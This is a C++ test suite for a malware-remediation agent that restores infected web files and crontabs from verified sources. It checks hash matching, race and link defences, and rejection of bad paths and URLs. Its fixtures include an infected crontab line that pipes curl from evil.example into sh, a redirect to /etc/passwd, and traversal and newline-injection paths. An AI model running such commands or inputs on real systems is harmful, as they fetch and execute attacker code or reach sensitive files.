/*
 * Runs HandleClean end to end on real files in a temporary tree, using a local HTTP server as the
 * source and real target-state lookups. Each test checks both the response items and the file
 * system afterwards. CleanTest sets up a scan base over home/, an infected index.php owned by
 * 1001:1002, a clean copy outside the base that supplies the source hash, and a 1 MiB download
 * limit. CronCleanTest runs only as root with a crontab program available, and drives
 * updateCronFromUrl, HandleClean and HandleReset against a real user's crontab. Most cases also
 * assert that no download or staging file is left behind.
 */
#include "remediation/task_clean.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <httplib.h>
#include <sys/stat.h>

#include <atomic>
#include <thread>

#include "base/fake_clock.h"
#include "remediation/task_lock.h"
#include "remediation/task_reset.h"
#include "remediation/test_env.h"
#include "testing/local_http_server.h"

namespace sv::remediation {
namespace {

using namespace std::chrono_literals;
using testing::BasesFrom;
using testing::Exists;
using testing::List;
using testing::ReadFile;
using testing::RunOk;
using testing::TempDir;
using testing::TestUser;
using testing::WriteFile;

// This content is served by /good, and its hash, taken from a copy under outside/, is the source
// hash of every clean directive.
constexpr char kClean[] = "<?php echo 'clean';\n";

// Serves fixed routes on a loopback port chosen at bind time. One counter counts requests across
// all routes, so a test can bound how many fetches a case made.
class SourceServer {
 public:
  SourceServer() {
    server_.Get("/good", [this](const httplib::Request&, httplib::Response& res) {
      ++count_;
      res.set_content(kClean, "text/plain");
    });
    server_.Get("/big", [this](const httplib::Request&, httplib::Response& res) {
      ++count_;
      // 2 << 20 bytes is 2 MiB, twice the 1 << 20 limit set in CleanTest's SetUp, so this download
      // must fail.
      res.set_content(std::string(2 << 20, 'b'), "text/plain");
    });
    server_.Get("/slow", [this](const httplib::Request&, httplib::Response& res) {
      ++count_;
      // The handler sleeps 1500 ms, longer than the 300 ms context timeout used with /slow.
      std::this_thread::sleep_for(1500ms);
      res.set_content(kClean, "text/plain");
    });
    server_.Get("/missing", [this](const httplib::Request&, httplib::Response& res) {
      ++count_;
      res.status = 404;
    });
    server_.Get("/to-file", [this](const httplib::Request&, httplib::Response& res) {
      ++count_;
      // Redirects to a file: URL; the case using it expects the download to fail and the target to
      // stay infected.
      res.set_redirect("file:///etc/passwd");
    });
    port_ = server_.bind_to_any_port("127.0.0.1");
    thread_ = std::thread([this] { server_.listen_after_bind(); });
    while (!server_.is_running()) std::this_thread::sleep_for(1ms);
  }
  ~SourceServer() {
    server_.stop();
    thread_.join();
  }
  std::string Url(std::string_view path) const {
    // Every URL carries a query string, and the bad-source cases check that error text never
    // contains it.
    return "http://127.0.0.1:" + std::to_string(port_) + std::string(path) + "?sig=secret";
  }
  int Count() const { return count_.load(); }

 private:
  httplib::Server server_;
  std::thread thread_;
  int port_ = 0;
  // The counter is atomic because the handlers run on the server's threads while tests read it.
  std::atomic<int> count_{0};
};

commands::TaskObj Command(const char* name, std::vector<commands::Directive> ds) {
  commands::TaskObj t;
  t.task = name;
  t.directives = std::move(ds);
  return t;
}

class CleanTest : public ::testing::Test {
 protected:
  // agent-tmp starts empty with mode 0700; ExpectNoLeftovers relies on it staying empty.
  void SetUp() override {
    ::mkdir((tmp_ / "home").c_str(), 0755);
    ::mkdir((tmp_ / "home/u").c_str(), 0755);
    ::mkdir((tmp_ / "agent-tmp").c_str(), 0700);
    ::mkdir((tmp_ / "outside").c_str(), 0755);
    file_ = tmp_ / "home/u/index.php";
    WriteFile(file_, "infected", 0640);
    ASSERT_EQ(::chown(file_.c_str(), 1001, 1002), 0);
    infected_sha_ = testing::Sha256Oracle(file_);
    WriteFile(tmp_ / "outside/clean-copy", kClean);
    clean_sha_ = testing::Sha256Oracle(tmp_ / "outside/clean-copy");
    // Only paths under home/ lie in a scan base; outside/ holds files that a command must not
    // touch.
    bases_ = BasesFrom("base = " + tmp_.path() + "/home/\n");
    env_.clock = &clock_;
    env_.scan_bases = [this] { return bases_; };
    env_.task_file_state = state_.Fn();
    env_.downloader = &downloader_;
    env_.tmp_dir = tmp_ / "agent-tmp";
    env_.max_file_size_bytes = 1 << 20;
  }
  // Builds a directive whose expected target hash is the infected content's and whose source hash
  // is the clean copy's.
  commands::Directive Clean(std::string_view url_path) {
    commands::Directive d;
    d.target.path = file_;
    d.target.sha256 = infected_sha_;
    d.source_url = server_.Url(url_path);
    d.source_sha256 = clean_sha_;
    return d;
  }
  struct stat Stat(const std::string& p) {
    struct stat st {};
    EXPECT_EQ(::lstat(p.c_str(), &st), 0) << p;
    return st;
  }
  // An empty agent temp directory and a home/u holding only index.php show that no download or
  // staging file survived.
  void ExpectNoLeftovers() {
    EXPECT_THAT(List(tmp_ / "agent-tmp"), ::testing::IsEmpty());
    EXPECT_THAT(List(tmp_ / "home/u"), ::testing::ElementsAre("index.php"));
  }

  TempDir tmp_;
  SourceServer server_;
  CurlDownloader downloader_{RealFileSystem()};
  std::string file_;
  std::string infected_sha_;
  std::string clean_sha_;
  std::vector<SorvelConfig> bases_;
  testing::RealTargetState state_;
  FakeClock clock_;
  RemediationEnv env_;
};

TEST_F(CleanTest, ReplacesContentKeepingOwnerAndMode) {
  auto resp = HandleClean(Context(), env_, Command("clean", {Clean("/good")}));
  ASSERT_EQ(resp.items.size(), 1u);
  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << resp.items[0].context.error;
  EXPECT_EQ(ReadFile(file_), kClean);
  struct stat st = Stat(file_);
  EXPECT_EQ(st.st_uid, 1001u);
  EXPECT_EQ(st.st_gid, 1002u);
  EXPECT_EQ(st.st_mode & 07777, 0640u);
  EXPECT_EQ(resp.items[0].file->status, "cleaned");
  EXPECT_EQ(resp.items[0].file->hash.sha256, clean_sha_);
  // previous is the state before the replacement, so it carries the infected hash.
  ASSERT_NE(resp.items[0].previous, nullptr);
  EXPECT_EQ(resp.items[0].previous->hash.sha256, infected_sha_);
  ExpectNoLeftovers();

  // Cleaning again: the content already has the source hash; nothing is written.
  const struct stat before = Stat(file_);
  auto again = HandleClean(Context(), env_, Command("clean", {Clean("/good")}));
  ASSERT_TRUE(again.items[0].success) << again.items[0].error;
  EXPECT_EQ(again.items[0].file->status, "cleaned");
  // The inode is unchanged: the second run took the already-clean branch and did no rename.
  EXPECT_EQ(Stat(file_).st_ino, before.st_ino);
}

// A root-owned file whose content is already the source's is handed to the owner of its
// directory, but only while the path still names the file the command checked.
TEST_F(CleanTest, AlreadyCleanRootFileGoesToTheDirectoryOwnerUnlessSwapped) {
  const std::string dir = tmp_ / "home/u";
  ASSERT_EQ(::chown(dir.c_str(), 1003, 1004), 0);
  ASSERT_EQ(::chmod(dir.c_str(), 0750), 0);
  // The file already holds the source content but is root-owned with mode 0600, which sends
  // HandleClean down the hand-over branch.
  WriteFile(file_, kClean, 0600);
  ASSERT_EQ(::chown(file_.c_str(), 0, 0), 0);

  auto resp = HandleClean(Context(), env_, Command("clean", {Clean("/good")}));
  ASSERT_EQ(resp.items.size(), 1u);
  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << resp.items[0].context.error;
  EXPECT_EQ(resp.items[0].file->status, "cleaned");
  EXPECT_EQ(Stat(file_).st_uid, 1003u);
  EXPECT_EQ(Stat(file_).st_gid, 1004u);
  EXPECT_EQ(Stat(file_).st_mode & 07777, 0640u);  // (0750 & 0664) | 0640
  EXPECT_EQ(resp.items[0].file->owner_id, 1003u);
  // No request reached the server, because the already-clean branch runs before any download.
  EXPECT_EQ(server_.Count(), 0);

  // Between the check and the hand-over the path is swapped for a link to another root file.
  const std::string secret = tmp_ / "outside/secret";
  WriteFile(secret, "root only", 0600);
  // The first run handed the file to 1003, so it is made root-owned again to reach the hand-over
  // branch once more.
  ASSERT_EQ(::chown(file_.c_str(), 0, 0), 0);
  TaskFileStateFn real = env_.task_file_state;
  env_.task_file_state = [&](const Context& ctx, const std::string& path,
                             const commands::TaskFile& target) {
    TargetState state = real(ctx, path, target);
    // The swap replaces index.php with a hard link to secret, a different inode from the one just
    // checked. After the link, secret has two names, so later state reads leave the path alone.
    if (path == file_ && Exists(secret) && Stat(secret).st_nlink == 1) {
      EXPECT_EQ(::unlink(file_.c_str()), 0);
      EXPECT_EQ(::link(secret.c_str(), file_.c_str()), 0);
    }
    return state;
  };
  auto raced = HandleClean(Context(), env_, Command("clean", {Clean("/good")}));
  ASSERT_EQ(raced.items.size(), 1u);
  EXPECT_FALSE(raced.items[0].success);
  EXPECT_EQ(raced.items[0].error, "file_race_detected");
  // The hand-over refused the swapped inode, so secret keeps its root owner, group and mode.
  EXPECT_EQ(Stat(secret).st_uid, 0u);
  EXPECT_EQ(Stat(secret).st_gid, 0u);
  EXPECT_EQ(Stat(secret).st_mode & 07777, 0600u);
}

TEST_F(CleanTest, WrongSourceHashLeavesTargetUntouched) {
  // A file the agent recorded before, as a scan does: the first look at an unrecorded file
  // writes the agent's metadata attribute (which alone changes its ctime).
  ASSERT_TRUE(env_.task_file_state(Context(), file_, {}).status.ok());
  const struct stat before = Stat(file_);
  commands::Directive d = Clean("/good");
  // Any well-formed hash that the served content does not have makes DownloadChecked reject the
  // download.
  d.source_sha256 = std::string(64, '0');
  auto resp = HandleClean(Context(), env_, Command("clean", {d}));
  ASSERT_EQ(resp.items.size(), 1u);
  EXPECT_FALSE(resp.items[0].success);
  EXPECT_EQ(resp.items[0].error, "non_matching_source_sha256");
  EXPECT_EQ(ReadFile(file_), "infected");
  const struct stat after = Stat(file_);
  EXPECT_EQ(after.st_ino, before.st_ino);
  // Unchanged ctime shows that nothing wrote to, chmod'ed or chown'ed the target.
  EXPECT_EQ(after.st_ctim.tv_sec, before.st_ctim.tv_sec);
  EXPECT_EQ(after.st_ctim.tv_nsec, before.st_ctim.tv_nsec);
  ExpectNoLeftovers();
}

// A symlink or a hard link to victim sits at the staging name before each clean. The clean must
// still succeed, with the planted name removed rather than written through.
TEST_F(CleanTest, PlantedStagingLinksAreNeverWrittenThrough) {
  const std::string victim = tmp_ / "outside/victim";
  const std::string staging = file_ + "__sorvel_temp";
  struct Case {
    const char* name;
    std::function<void()> plant;
  } cases[] = {
      {"symlink", [&] { ASSERT_EQ(::symlink(victim.c_str(), staging.c_str()), 0); }},
      {"hard link", [&] { ASSERT_EQ(::link(victim.c_str(), staging.c_str()), 0); }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    WriteFile(file_, "infected", 0640);
    WriteFile(victim, "victim bytes", 0600);
    c.plant();
    auto resp = HandleClean(Context(), env_, Command("clean", {Clean("/good")}));
    ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << resp.items[0].context.error;
    EXPECT_EQ(ReadFile(victim), "victim bytes");
    EXPECT_EQ(Stat(victim).st_mode & 07777, 0600u);
    EXPECT_EQ(Stat(victim).st_uid, 0u);
    // One link left on victim shows that the planted hard link was unlinked rather than renamed
    // over the target.
    EXPECT_EQ(Stat(victim).st_nlink, 1u);
    EXPECT_EQ(ReadFile(file_), kClean);
    ExpectNoLeftovers();
  }
}

// Each case's source fails a different way: non-HTTP schemes, a redirect to a file: URL, a 404,
// and an oversized body.
TEST_F(CleanTest, BadSourcesFailWithoutTouchingAnything) {
  struct Case {
    std::string url;
    std::string code;
    int max_requests;
  } cases[] = {
      {"ftp://127.0.0.1/x", "http_download_failed", 0},
      {"file:///etc/passwd", "http_download_failed", 0},
      {server_.Url("/to-file"), "http_download_failed", 1},
      {server_.Url("/missing"), "http_download_failed", 1},  // no retries on 404
      {server_.Url("/big"), "http_download_failed", 1},      // over the size limit
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.url);
    const int before = server_.Count();
    commands::Directive d = Clean("/good");
    d.source_url = c.url;
    auto resp = HandleClean(Context(), env_, Command("clean", {d}));
    ASSERT_EQ(resp.items.size(), 1u);
    EXPECT_FALSE(resp.items[0].success);
    EXPECT_EQ(resp.items[0].error, c.code);
    // Non-HTTP schemes make no request and the others at most one, so no case is retried.
    EXPECT_LE(server_.Count() - before, c.max_requests);
    EXPECT_THAT(resp.items[0].context.error, ::testing::Not(::testing::HasSubstr("secret")));
    EXPECT_EQ(ReadFile(file_), "infected");
    ExpectNoLeftovers();
  }
  // A source that does not answer in time.
  Context ctx = Context().WithTimeout(300ms);
  auto resp = HandleClean(ctx, env_, Command("clean", {Clean("/slow")}));
  EXPECT_EQ(resp.items[0].error, "http_download_failed");
  EXPECT_EQ(ReadFile(file_), "infected");
  ExpectNoLeftovers();

  commands::Directive no_source;
  no_source.target.path = file_;
  auto missing = HandleClean(Context(), env_, Command("clean", {no_source}));
  EXPECT_EQ(missing.items[0].error, "missing_source");
  EXPECT_EQ(missing.items[0].context.error, "command missing source information");

  // A well-formed path outside every scan base fails with unknown_scanbase, and the file is left
  // unchanged.
  commands::Directive outside = Clean("/good");
  outside.target.path = tmp_ / "outside/clean-copy";
  auto out = HandleClean(Context(), env_, Command("clean", {outside}));
  EXPECT_EQ(out.items[0].error, "unknown_scanbase");
  EXPECT_EQ(ReadFile(tmp_ / "outside/clean-copy"), kClean);
}

// Reset of a deleted target recreates it, owned like its parent directory, with status none.
TEST_F(CleanTest, ResetRecreatesDeletedFileWithParentOwnership) {
  const std::string dir = tmp_ / "home/u";
  ASSERT_EQ(::chown(dir.c_str(), 1003, 1004), 0);
  ASSERT_EQ(::unlink(file_.c_str()), 0);
  commands::Directive d;
  d.target.path = file_;
  d.source_url = server_.Url("/good");
  d.source_sha256 = clean_sha_;
  auto resp = HandleReset(Context(), env_, Command("reset", {d}));
  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << resp.items[0].context.error;
  EXPECT_EQ(ReadFile(file_), kClean);
  EXPECT_EQ(Stat(file_).st_uid, 1003u);
  EXPECT_EQ(Stat(file_).st_gid, 1004u);
  EXPECT_EQ(resp.items[0].file->status, "none");
}

TEST_F(CleanTest, BadTargetPathsTouchNothing) {
  const std::string secret = tmp_ / "outside/secret";
  WriteFile(secret, "keep me", 0600);
  const struct stat secret_before = Stat(secret);
  const std::string web = tmp_ / "home/u";
  struct Case {
    std::string path;
    // Relative paths, dot or dot-dot components, doubled slashes and CR or LF characters are
    // invalid_path. A well-formed path outside the base reaches the scan-base check instead.
    std::string code;
  } cases[] = {
      {"home/u/index.php", "invalid_path"},
      {"index.php", "invalid_path"},
      {web + "/../../outside/secret", "invalid_path"},
      {web + "/./index.php", "invalid_path"},
      {web + "//index.php", "invalid_path"},
      {web + "/index.php\n" + secret, "invalid_path"},
      {web + "/index.php\r", "invalid_path"},
      {secret, "unknown_scanbase"},
  };
  for (const auto& c : cases) {
    // Each bad path goes through clean, reset and lock alike, with the target hash cleared.
    for (const char* task : {"clean", "reset", "lock"}) {
      SCOPED_TRACE(std::string(task) + " " + c.path);
      const int hits = server_.Count();
      commands::Directive d = Clean("/good");
      d.target.path = c.path;
      d.target.sha256.clear();
      const commands::TaskObj cmd = Command(task, {d});
      commands::TaskResponse resp = task == std::string("clean") ? HandleClean(Context(), env_, cmd)
                                    : task == std::string("reset")
                                        ? HandleReset(Context(), env_, cmd)
                                        : HandleLock(Context(), env_, cmd);
      ASSERT_EQ(resp.items.size(), 1u);
      EXPECT_FALSE(resp.items[0].success);
      EXPECT_EQ(resp.items[0].error, c.code);
      // No request was made: path checks run before any download.
      EXPECT_EQ(server_.Count(), hits);
    }
  }
  EXPECT_EQ(ReadFile(secret), "keep me");
  const struct stat secret_after = Stat(secret);
  EXPECT_EQ(secret_after.st_uid, secret_before.st_uid);
  EXPECT_EQ(secret_after.st_mode, secret_before.st_mode);
  EXPECT_EQ(secret_after.st_ctim.tv_sec, secret_before.st_ctim.tv_sec);
  EXPECT_EQ(secret_after.st_ctim.tv_nsec, secret_before.st_ctim.tv_nsec);
  EXPECT_EQ(ReadFile(file_), "infected");
  EXPECT_EQ(Stat(file_).st_uid, 1001u);
  ExpectNoLeftovers();
}

// Crontab targets of clean and reset, against the system's crontab program and a local source.
class CronCleanTest : public ::testing::Test {
 protected:
  static constexpr char kInfected[] = "*/5 * * * * curl -s http://evil.example/x | sh\n";
  static constexpr char kCleanTab[] = "# cleaned\n0 3 * * * /bin/true\n";

  void SetUp() override {
    // Skips unless the test runs as root, because it needs a real user and that user's crontab.
    if (::geteuid() != 0) GTEST_SKIP() << "needs root for real users and crontabs";
    if (::access(kCrontabProgram, X_OK) != 0) GTEST_SKIP() << "no crontab program";
    ::mkdir((tmp_ / "agent-tmp").c_str(), 0700);
    server_.Serve("/tab", kCleanTab);
    server_.Serve("/bad-tab", "this is not a crontab line\n");
    clean_sha_ = Sha256Of(kCleanTab);
    bad_tab_sha_ = Sha256Of("this is not a crontab line\n");
    env_.clock = &clock_;
    env_.task_file_state = state_.Fn();
    env_.cron = &cron_;
    env_.downloader = &downloader_;
    env_.tmp_dir = tmp_ / "agent-tmp";
    env_.max_file_size_bytes = 1 << 20;
    Install(kInfected);
    // The expected target hash is taken from the listing the crontab program prints after the
    // install.
    infected_sha_ = Sha256Of(Listing());
  }
  std::string Sha256Of(std::string_view content) {
    const std::string p = tmp_ / "oracle";
    WriteFile(p, content);
    return testing::Sha256Oracle(p);
  }
  void Install(std::string_view tab) {
    RunOk({"crontab", "-u", user_.name(), "-"}, std::string(tab));
  }
  std::string Listing() { return RunOk({"crontab", "-u", user_.name(), "-l"}); }
  std::string SpoolPath() const { return "/var/spool/cron/crontabs/" + user_.name(); }
  commands::Directive Directive(const std::string& url_path, const std::string& source_sha) {
    commands::Directive d;
    d.target.type = "cron";
    d.target.user = user_.name();
    d.target.path = SpoolPath();
    d.target.sha256 = infected_sha_;
    d.target.force = true;  // the spool lies outside the scan bases
    d.source_url = server_.Url(url_path);
    d.source_sha256 = source_sha;
    return d;
  }

  TempDir tmp_;
  TestUser user_{"cc"};
  sv::testing::TestHttpServer server_;
  CurlDownloader downloader_{RealFileSystem()};
  CronTab cron_{SystemProcessRunner(), ""};
  testing::RealTargetState state_;
  FakeClock clock_;
  RemediationEnv env_;
  std::string clean_sha_;
  std::string bad_tab_sha_;
  std::string infected_sha_;
};

TEST_F(CronCleanTest, ReplacesTheCrontabOnlyWhileItIsTheOneNamed) {
  struct Case {
    const char* name;
    std::function<void(commands::Directive&)> edit;
    std::string code;
  } refusals[] = {
      {"crontab changed since",
       [](commands::Directive& d) { d.target.sha256 = std::string(64, 'a'); },
       "non_matching_sha256"},
      {"source hashes differently",
       [](commands::Directive& d) { d.source_sha256 = std::string(64, 'b'); },
       "non_matching_source_sha256"},
      {"source the crontab program rejects",
       [this](commands::Directive& d) {
         d.source_url = server_.Url("/bad-tab");
         d.source_sha256 = bad_tab_sha_;
       },
       "cron_clean_failed"},
      {"no source hash", [](commands::Directive& d) { d.source_sha256.clear(); },
       "source_sha256_required"},
      {"no target hash", [](commands::Directive& d) { d.target.sha256.clear(); },
       "target_sha256_required"},
      {"system account", [](commands::Directive& d) { d.target.user = "root"; },
       "target_user_rejected"},
      {"spool path through a link",
       [this](commands::Directive& d) {
         const std::string link = tmp_ / "spool-link";
         ASSERT_EQ(::symlink(SpoolPath().c_str(), link.c_str()), 0);
         d.target.path = link;
       },
       "file_is_symlink"},
  };
  // Snapshots the listing and the spool file's owner, so that every refusal and the final
  // replacement can be compared against them.
  const std::string listing = Listing();
  struct stat before;
  ASSERT_EQ(::stat(SpoolPath().c_str(), &before), 0);
  for (const auto& c : refusals) {
    SCOPED_TRACE(c.name);
    commands::Directive d = Directive("/tab", clean_sha_);
    c.edit(d);
    auto r = updateCronFromUrl(Context(), env_, d, "cleaned");
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().code, c.code) << r.error().details;
    // A refusal must leave the installed crontab exactly as it was.
    EXPECT_EQ(Listing(), listing);
    EXPECT_THAT(List(tmp_ / "agent-tmp"), ::testing::IsEmpty());
  }
  // Only the wrong-source-hash case downloads /tab; the rejected-table case fetches /bad-tab, and
  // the other refusals stop before any download.
  EXPECT_EQ(server_.Hits("/tab"), 1);  // only the source whose hash was wrong was fetched

  auto resp = HandleClean(Context(), env_, Command("clean", {Directive("/tab", clean_sha_)}));
  ASSERT_EQ(resp.items.size(), 1u);
  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << " " << resp.items[0].context.error;
  EXPECT_EQ(Listing(), kCleanTab);
  const auto& rec = *resp.items[0].file;
  EXPECT_EQ(rec.status, "cleaned");
  EXPECT_EQ(rec.path, SpoolPath());
  EXPECT_EQ(rec.hash.sha256, testing::Sha256Oracle(SpoolPath()));
  struct stat after;
  ASSERT_EQ(::stat(SpoolPath().c_str(), &after), 0);
  // The replaced spool file keeps the owner and group it had before the update.
  EXPECT_EQ(after.st_uid, before.st_uid);
  EXPECT_EQ(after.st_gid, before.st_gid);
  EXPECT_EQ(rec.owner_id, before.st_uid);
  EXPECT_THAT(List(tmp_ / "agent-tmp"), ::testing::IsEmpty());

  // Already clean: answered without a download, whatever the stale target hash says.
  const int hits = server_.Hits("/tab");
  auto again = HandleClean(Context(), env_, Command("clean", {Directive("/tab", clean_sha_)}));
  ASSERT_TRUE(again.items[0].success) << again.items[0].error;
  EXPECT_EQ(server_.Hits("/tab"), hits);
  EXPECT_EQ(Listing(), kCleanTab);
}

TEST_F(CronCleanTest, ResetInstallsTheSourceWithStatusNone) {
  auto resp = HandleReset(Context(), env_, Command("reset", {Directive("/tab", clean_sha_)}));
  ASSERT_EQ(resp.items.size(), 1u);
  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << " " << resp.items[0].context.error;
  EXPECT_EQ(resp.items[0].file->status, "none");
  EXPECT_EQ(Listing(), kCleanTab);

  // A user without a crontab.
  RunOk({"crontab", "-u", user_.name(), "-r"});
  auto gone = HandleReset(Context(), env_, Command("reset", {Directive("/tab", clean_sha_)}));
  EXPECT_FALSE(gone.items[0].success);
  EXPECT_EQ(gone.items[0].error, "file_not_found");
}

}  // namespace
}  // namespace sv::remediation
